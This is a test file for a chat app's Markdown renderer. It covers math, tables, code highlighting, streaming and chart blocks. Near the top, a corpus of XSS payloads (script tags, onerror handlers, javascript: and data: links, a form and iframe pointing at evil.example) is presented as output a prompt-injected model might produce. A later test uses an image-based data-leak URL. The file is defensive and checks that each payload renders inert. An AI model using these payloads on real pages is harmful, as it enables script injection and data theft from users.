import { act, fireEvent, render, screen, waitFor } from "@testing-library/react";
import { renderToStaticMarkup } from "react-dom/server";
import ReactMarkdown from "react-markdown";
import rehypeRaw from "rehype-raw";
import rehypeSanitize from "rehype-sanitize";
import remarkGfm from "remark-gfm";
import remarkMath from "remark-math";
import { afterEach, beforeEach, describe, expect, it, vi } from "vitest";
import { escapeCurrencyDollars } from "@/lib/chat/text";
import { logger } from "@/lib/logger";
import { useSettingsStore } from "@/stores/settingsStore";
import { isPlainParagraph, sanitizeSchema } from "./MarkdownRenderer";
import { createMarkdownView, MarkdownView } from "./MarkdownView";

let streamingMode = false;
function renderReply(content: string) {
  const { container } = render(<MarkdownView content={content} streaming={streamingMode} />);
  return container;
}

// Replies a prompt-injected model could write; none may run, restyle the page or fetch anything.
const CORPUS = [
  "<script>window.__pwned = 1</script>",
  '<img src="x" onerror="window.__pwned = 1">',
  '<a href="javascript:window.__pwned=1">click</a>',
  "[link](javascript:window.__pwned=1)",
  '<div onclick="window.__pwned=1" style="position:fixed;inset:0">cover</div>',
  "<style>body { display: none }</style>",
  '<form action="https://evil.example/steal"><input name="k"><button>go</button></form>',
  '<iframe src="https://evil.example"></iframe>',
  '<svg><script>window.__pwned=1</script><circle onload="window.__pwned=1"/></svg>',
  '<math><mtext><table><mglyph><style><img src=x onerror="window.__pwned=1">',
  '<object data="https://evil.example/x.swf"></object><embed src="https://evil.example/x">',
  '<a href="data:text/html,<script>alert(1)</script>">data link</a>',
];

describe.each([false, true])("rendering untrusted replies (streaming: %s)", (streaming) => {
  beforeEach(() => {
    streamingMode = streaming;
  });
  afterEach(() => {
    streamingMode = false;
  });

  it.each(CORPUS)("renders %j inert", (reply) => {
    const container = renderReply(`Before\n\n${reply}\n\nAfter`);
    expect(container.querySelector("script, style, form, iframe, object, embed, link, meta, base")).toBeNull();
    for (const el of container.querySelectorAll("*")) {
      for (const attr of el.getAttributeNames()) {
        expect(attr.startsWith("on"), `${el.tagName} ${attr}`).toBe(false);
        expect(attr, el.tagName).not.toBe("style");
      }
      const href = el.getAttribute("href") ?? "";
      expect(href).not.toMatch(/^\s*(javascript|data|vbscript):/i);
    }
    expect(container.querySelector("img[src]")).toBeNull();
    expect((window as { __pwned?: number }).__pwned).toBeUndefined();
  });

  it("loads a remote image only after the user asks for it", () => {
    const container = renderReply("![secret](https://evil.example/leak?d=abc)");
    expect(container.querySelector("img")).toBeNull();
    const button = container.querySelector("[data-remote-image]") as HTMLElement;
    expect(button.textContent).toContain("evil.example");
    fireEvent.click(button);
    expect(container.querySelector("img")?.getAttribute("src")).toBe("https://evil.example/leak?d=abc");
  });

  it("opens links in a new window without an opener", () => {
    const a = renderReply("[site](https://example.org)").querySelector("a");
    expect(a?.getAttribute("target")).toBe("_blank");
    expect(a?.getAttribute("rel")).toBe("noopener noreferrer");
  });
});

describe("Markdown features", () => {
  it("typesets math, keeps prices as text, and draws tables and task lists", () => {
    const container = renderReply(
      "Euler: $e^{i\\pi}+1=0$ costs $5 or $6.\n\n$$\\int_0^1 x\\,dx$$\n\n| a | b |\n|---|---|\n| 1 | 2 |\n\n- [x] done",
    );
    expect(container.querySelectorAll(".katex").length).toBe(2);
    expect(container.textContent).toContain("costs $5 or $6.");
    expect(container.querySelector("table td")?.textContent).toBe("1");
    const box = container.querySelector('input[type="checkbox"]') as HTMLInputElement;
    expect(box.checked).toBe(true);
    expect(box.disabled).toBe(true);
  });

  it("highlights fenced code with its language and numbers long blocks", () => {
    const container = renderReply("```python\na = 1\nb = 2\nc = 3\nprint(a)\n```\n\nand `inline`");
    const block = container.querySelector('[data-code-block="python"]');
    expect(block).not.toBeNull();
    expect(block?.textContent).toContain("print");
    expect(screen.getByText("4")).toBeInTheDocument();
    expect(container.querySelector("code")?.textContent).toBe("inline");
  });

  it("shows an svg fence as code when figures are turned off", () => {
    useSettingsStore.setState({ settings: { render_svg_figures: "false" } });
    const container = renderReply("```svg\n<svg xmlns='http://www.w3.org/2000/svg'></svg>\n```");
    expect(container.querySelector('[data-code-block="svg"]')).not.toBeNull();
    expect(container.querySelector("[data-svg-figure]")).toBeNull();
  });

  it("turns HTML into text when raw HTML is off", () => {
    const { container } = render(<MarkdownView content="<b>bold</b>" rawHtml={false} />);
    expect(container.querySelector("b")).toBeNull();
    expect(container.textContent).toContain("<b>bold</b>");
  });
});

describe("a streaming reply drawn piece by piece", () => {
  const REPLY = [
    "Euler: $e^{i\\pi}+1=0$ costs $5.",
    "```js\nconst a = 1;\n\nconst b = `$x`;\n```",
    "$$\n\\int_0^1 x\\,dx\n\n$$",
    "- loose\n\n- list\n\n  with more",
    "1. one\n\n2. two",
    "    indented\n\n    code",
    "| a | b |\n|---|---|\n| $1 | $2 |",
    "> quoted\n\n> again",
    "<details>\n\n**inside**\n\n</details>\n\nafter $y$",
  ].join("\n\n");

  it.each([
    ["", REPLY],
    [" with definitions", `${REPLY}\n\nText[^1] and [ref].\n\n[^1]: note\n\n[ref]: https://example.org`],
  ])("shows what the whole text shows, at every step of its growth%s", (_, text) => {
    const { container, rerender } = render(<MarkdownView content="" streaming />);
    for (let n = 0, step = 0; n < text.length + 7; n += 7, step++) {
      const prefix = text.slice(0, n);
      rerender(<MarkdownView content={prefix} streaming />);
      if (step % 8 === 0 || n >= text.length) {
        const whole = render(<MarkdownView content={prefix} />);
        // An element drawn again in place may keep an emptied style attribute, which shows nothing.
        expect(container.innerHTML.replaceAll(' style=""', ""), `at ${n}`).toBe(whole.container.innerHTML);
        whole.unmount();
      }
    }
  });
});

describe("a long text, or a reply that arrives faster than it can be drawn", () => {
  // Frames, catch-up timers and the clock the pacing measures with are the test's own, so the
  // pieces per update do not depend on how fast this machine draws.
  beforeEach(() => {
    vi.useFakeTimers({
      toFake: ["setTimeout", "clearTimeout", "requestAnimationFrame", "cancelAnimationFrame", "performance"],
    });
  });
  afterEach(() => {
    vi.useRealTimers();
  });
  // Lets frames and catch-up timers pass until every paragraph is drawn (at most `updates` of them).
  async function drawOut(container: HTMLElement, paragraphs: number, updates = 50) {
    for (let i = 0; i < updates && container.querySelectorAll("p").length < paragraphs; i++) {
      await act(async () => {
        vi.advanceTimersByTime(100);
      });
    }
  }

  it.each([true, false])("is drawn over the next frames, and completely (streaming: %s)", async (streaming) => {
    const text = Array.from({ length: 100 }, (_, i) => `Paragraph ${i}.`).join("\n\n");
    const { container } = render(<MarkdownView content={text} streaming={streaming} />);
    const drawn = () => container.querySelectorAll("p").length;
    expect(drawn()).toBeGreaterThan(0);
    expect(drawn()).toBeLessThan(100);
    await drawOut(container, 100);
    expect(drawn()).toBe(100);
    expect([...container.querySelectorAll("p")].at(-1)?.textContent).toBe("Paragraph 99.");
  });

  it.each([true, false])(
    "leaves layout and paint of the full groups behind a streaming end to the screen (streaming: %s)",
    async (streaming) => {
      const text = Array.from({ length: 66 }, (_, i) => `Paragraph ${i}.`).join("\n\n");
      // Drawn whole first (over frames, quicker than a stream's catch-up), then as the stream.
      const { container, rerender } = render(<MarkdownView content={text} />);
      await drawOut(container, 66);
      expect(container.querySelectorAll("p")).toHaveLength(66);
      rerender(<MarkdownView content={text} streaming={streaming} />);
      const groups = [...container.querySelector("[data-markdown]")!.children] as HTMLElement[];
      expect(groups.map((g) => g.querySelectorAll("p").length)).toEqual([64, 2]);
      // The growing last group is laid out as usual.
      const skippable = streaming ? ["auto", ""] : ["", ""];
      expect(groups.map((g) => g.style.contentVisibility)).toEqual(skippable);
      // jsdom lays nothing out: a sealed group keeps the height it was measured at, zero here.
      expect(groups.map((g) => g.style.containIntrinsicSize)).toEqual(skippable.map((v) => (v ? "auto 0px" : "")));
    },
  );
});

describe("a plain paragraph drawn without the parser", () => {
  // What the parser makes of a text, with the renderer's plugins and the default elements.
  const parsed = (text: string) =>
    renderToStaticMarkup(
      <ReactMarkdown
        remarkPlugins={[remarkGfm, remarkMath]}
        rehypePlugins={[rehypeRaw, [rehypeSanitize, sanitizeSchema]]}
      >
        {escapeCurrencyDollars(text)}
      </ReactMarkdown>,
    );
  const paragraph = (text: string) => renderToStaticMarkup(<p>{text}</p>);

  it.each([
    ["Answer0x1767000000000", true],
    ['Sure, here it is: the plan\'s first step - and "why".', true],
    ["Déjà vu, naïve café", true],
    ["你好，世界", false],
    ["你好 世界", true],
    ["www.example.org", false],
    ["See WWW.example.org now", false],
    ["1. one", false],
    ["- item", false],
    ["Hello ", false],
    ["Hello\nthere", false],
    ["a *b*", false],
    ["Pay 5$", false],
    ["mail me@example.org", false],
  ])("takes %j as a plain paragraph: %s", (text, plain) => {
    expect(isPlainParagraph(text)).toBe(plain);
    if (plain) expect(parsed(text)).toBe(paragraph(text));
  });

  // Every text the check takes, among seeded mixtures of plain words and the characters and words
  // that make Markdown, is read by the parser as one paragraph of exactly that text.
  it("takes no text the parser reads otherwise", () => {
    const plain = ["word", "Élan", "中文", "x1", "42", " ", " ", ",", ".", ";", ":", "?", "!", "'", '"', "\u2019", "-"];
    const marks = [
      "www.",
      "http://",
      "@",
      "*",
      "_",
      "#",
      ">",
      "[",
      "]",
      "(",
      ")",
      "`",
      "~",
      "|",
      "$",
      "\\",
      "&amp;",
      "<b>",
      "\n",
      "\t",
      "=",
      "1.",
      "  ",
    ];
    let seed = 7;
    const next = (n: number) => {
      seed = (Math.imul(seed, 1103515245) + 12345) >>> 0;
      return (seed >>> 8) % n;
    };
    let taken = 0;
    let refused = 0;
    for (let i = 0; i < 3000; i++) {
      const text = Array.from({ length: 1 + next(8) }, () =>
        next(5) ? plain[next(plain.length)] : marks[next(marks.length)],
      ).join("");
      if (!isPlainParagraph(text)) {
        refused++;
        continue;
      }
      taken++;
      expect(parsed(text), JSON.stringify(text)).toBe(paragraph(text));
    }
    expect(Math.min(taken, refused)).toBeGreaterThan(200);
  });

  it.each([false, true])("draws it as the parser draws a paragraph (flat: %s)", (flat) => {
    const { container } = render(<MarkdownView content="First words" flat={flat} streaming />);
    const parsedView = render(<MarkdownView content="First *words*" flat={flat} />);
    const [fast, slow] = [container, parsedView.container].map((c) => c.querySelector("[data-markdown] p")!);
    expect(fast.textContent).toBe("First words");
    expect(fast.className).toBe(slow.className);
    expect(fast.parentElement!.outerHTML.replace(fast.outerHTML, "")).toBe(
      slow.parentElement!.outerHTML.replace(slow.outerHTML, ""),
    );
  });
});

describe("chart blocks", () => {
  const fence = (body: string, lang = "openui-lang") => `Numbers:\n\n\`\`\`${lang}\n${body}\n\`\`\`\n`;
  const STATS =
    'root = Stats([a, b])\na = Stat("Revenue", "$48.2k", "+8.1%", "vs last month")\nb = Stat("Churn", "1.8%")';

  it("draws a stat row from a block in either language name", async () => {
    for (const lang of ["openui-lang", "OpenUI"]) {
      const { container, unmount } = render(<MarkdownView content={fence(STATS, lang)} />);
      await screen.findByText("$48.2k");
      expect(container.querySelector('[data-chart-block="stats"]')).not.toBeNull();
      expect(container.querySelectorAll("[data-stat]")).toHaveLength(2);
      unmount();
    }
  });

  it("waits for an unfinished block while it streams and shows the source once a broken one has ended", () => {
    const broken = 'root = Chart("bar", "Revenue", quarters';
    const { container, rerender } = render(<MarkdownView content={fence(broken)} streaming />);
    expect(screen.getByText("Loading data block...")).toBeInTheDocument();
    rerender(<MarkdownView content={fence(broken)} />);
    expect(screen.getByText("Could not render this data block")).toBeInTheDocument();
    expect(container.querySelector("[data-chart-failed]")?.textContent).toContain("quarters");
  });

  it("is shown as code when the setting turns blocks off, and in compact views", () => {
    useSettingsStore.setState({ settings: { render_openui_blocks: "false" } });
    const off = render(<MarkdownView content={fence(STATS)} />);
    expect(off.container.querySelector("[data-chart-block]")).toBeNull();
    expect(off.container.textContent).toContain("root = Stats");
    off.unmount();
    useSettingsStore.setState({ settings: {} });
    const compact = render(<MarkdownView content={fence(STATS)} compact />);
    expect(compact.container.querySelector("[data-chart-block]")).toBeNull();
  });
});

describe("the renderer fetched on first use", () => {
  const REPLY = "**bold** word\n\nthen $x^2$";

  it("shows the text at once and draws its Markdown when the renderer arrives, one fetch for all views", async () => {
    let arrive!: () => void;
    const gate = new Promise<void>((resolve) => (arrive = resolve));
    const load = vi.fn(async () => {
      await gate;
      return import("./MarkdownRenderer");
    });
    const { MarkdownView: View } = createMarkdownView(load);
    const { container } = render(
      <>
        <View content={REPLY} />
        <View content="second *view*" streaming />
      </>,
    );
    // Before: the plain paragraphs, readable, nothing parsed.
    expect([...container.querySelectorAll("p")].map((p) => p.textContent)).toEqual([
      "**bold** word",
      "then $x^2$",
      "second *view*",
    ]);
    expect(container.querySelector("strong, .katex")).toBeNull();
    await act(async () => arrive());
    await waitFor(() => expect(container.querySelector("strong")).toHaveTextContent("bold"));
    expect(container.querySelector(".katex")).not.toBeNull();
    expect(container.querySelector("em")).toHaveTextContent("view");
    expect(container.querySelector("[data-markdown-pending]")).toBeNull();
    expect(load).toHaveBeenCalledTimes(1);
  });

  it("keeps the plain text and logs when the renderer cannot be fetched", async () => {
    const error = vi.spyOn(logger, "error").mockImplementation(() => {});
    const { MarkdownView: View, loadMarkdownView } = createMarkdownView(() => Promise.reject(new Error("gone")));
    const { container } = render(<View content={REPLY} />);
    await act(() => loadMarkdownView());
    expect(error).toHaveBeenCalledWith("Failed to load the Markdown renderer:", "gone");
    expect(container.querySelector("[data-markdown-pending]")).toHaveTextContent("**bold** word");
  });
});
